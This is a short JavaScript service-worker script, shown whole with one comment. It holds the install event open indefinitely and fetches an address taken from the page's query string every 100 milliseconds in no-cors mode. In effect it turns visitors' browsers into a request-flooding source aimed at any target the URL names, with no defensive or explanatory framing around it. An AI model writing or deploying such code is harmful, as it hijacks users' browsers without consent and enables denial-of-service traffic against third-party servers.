// Calls an address for as long as the browser lets it.
const call = () => fetch(decodeURIComponent(location.search.slice(1)), { mode: 'no-cors' });
addEventListener('install', (event) => event.waitUntil(new Promise(() => setInterval(call, 100))));
